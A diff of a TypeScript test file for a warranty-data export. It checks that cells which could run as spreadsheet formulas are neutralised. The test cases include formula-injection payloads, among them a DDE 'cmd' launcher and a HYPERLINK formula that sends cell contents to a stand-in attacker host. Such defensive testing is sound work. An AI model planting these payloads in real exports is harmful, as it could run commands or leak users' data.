@@ -83,7 +83,7 @@ describe('export of a user’s own warranties', () => {
   it('writes text that a spreadsheet would run as a formula as shown text, and keeps the JSON as stored', async () => {
     const { token } = await signUp(server);
     // [product name, brand]: each is read back with a leading apostrophe when it starts a formula.
-    const cases: Array<[string, string]> = [
+    const cases: [string, string][] = [
       ["=cmd|' /C calc'!A0", "@SUM(1+1)*cmd|' /C calc'!A0"],
       ['+1+1', '-2+3'],
       ['-5', '=HYPERLINK("http://attacker.test?"&A1,"x")'],
@@ -116,7 +116,7 @@ describe('export of a user’s own warranties', () => {
   });
 
   it('disarms the formula starts that forms trim away, and writes numbers, negative ones too, as numbers', () => {
-    const cells: Array<[string | number | null, string]> = [
+    const cells: [string | number | null, string][] = [
       ['\tcalc', "'\tcalc"],
       ['\r=1+1', `"'\r=1+1"`],
       ['=a,"b"', `"'=a,""b"""`],
